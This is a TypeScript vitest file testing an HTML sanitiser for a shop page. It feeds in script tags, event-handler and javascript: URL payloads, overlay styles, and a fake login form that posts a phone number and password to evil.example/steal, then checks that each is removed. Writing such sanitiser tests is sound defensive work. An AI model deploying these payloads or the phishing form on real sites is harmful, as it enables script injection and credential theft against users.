import '@/test/dom-shim';
import { describe, expect, it } from 'vitest';
import { format } from './format';

function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('format', () => {
  it('removes scripts, event handlers and script addresses but keeps the text', () => {
    const out = format(
      '<p onclick="steal()">好货<script>alert(1)</script></p>' +
        '<a href="javascript:alert(2)">链接</a><img src="x.png" onerror="alert(3)">' +
        '<style>body{display:none}</style><a href="JaVaScRiPt:alert(4)">！</a>' +
        '<iframe src="https://x.example"></iframe><img src="y.png" onload="alert(5)">',
    );
    expect(out).not.toMatch(/script|onclick|onerror|javascript:|alert|display:none/i);
    const box = parse(out);
    expect(box.textContent).toBe('好货链接！');
    expect([...box.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([null, null]);
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual(['x.png', 'y.png']);
  });

  it('fits every picture to the screen width, over any size the server set', () => {
    const box = parse(
      format(
        '<p><img src="/upload/a.png" style="width:800px;max-width:800px;height:600px !important"></p>' +
          '<img src="b.jpg" width="900">',
      ),
    );
    const styles = [...box.querySelectorAll('img')].map(({ style }) => ({
      width: style.width,
      maxWidth: style.maxWidth,
      height: style.height,
      important: style.getPropertyPriority('height'),
    }));
    expect(styles).toEqual([
      { width: '800px', maxWidth: '100%', height: 'auto', important: '' },
      { width: '', maxWidth: '100%', height: 'auto', important: '' },
    ]);
    expect(box.querySelector('img')?.getAttribute('src')).toBe('/upload/a.png');
  });

  it('keeps the words the server gave a picture and gives the others none to read out', () => {
    const box = parse(format('<img src="a.png" alt="整箱实拍"><img src="b.png"><img src="c.png" alt="">'));
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('alt'))).toEqual(['整箱实拍', '', '']);
  });

  it('keeps ordinary links and formatting', () => {
    const box = parse(format('<h3>规则</h3><p><b>满100减10</b> <a href="https://shop.example/r">详情</a></p>'));
    expect(box.querySelector('b')?.textContent).toBe('满100减10');
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://shop.example/r');
  });

  it('removes forms, their controls and embedded content, keeping the words around them', () => {
    const box = parse(
      format(
        '<p>领取须知</p><form action="https://evil.example/steal" method="post">' +
          '<input name="phone"><input type="password" name="pw"><textarea>备注</textarea>' +
          '<select><option>一</option></select><button type="submit">登录</button></form>' +
          '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="y.swf">',
      ),
    );
    expect(box.querySelector('form, input, button, textarea, select, option, iframe, object, embed')).toBeNull();
    expect(box.textContent).toBe('领取须知备注一登录');
  });

  it.each([
    ['position:fixed;inset:0;z-index:9999;color:red', 'red'],
    ['color: red; POSITION: Fixed !important', 'red'],
    ['position:absolute;top:0', ''],
    ['position:fixed', ''],
  ])('strips the position from %j and keeps the rest', (style, color) => {
    const element = parse(format(`<div style="${style}">弹层</div>`)).querySelector('div');
    expect(element?.getAttribute('style') ?? '').not.toMatch(/position/i);
    expect(element?.style.color).toBe(color);
    expect(element?.textContent).toBe('弹层');
  });

  it('drops a style left with nothing in it', () => {
    expect(parse(format('<p style="position:fixed">字</p>')).querySelector('p')?.hasAttribute('style')).toBe(false);
  });

  it.each([undefined, null, '', 42])('gives an empty text for %s', (value) => {
    expect(format(value)).toBe('');
  });
});
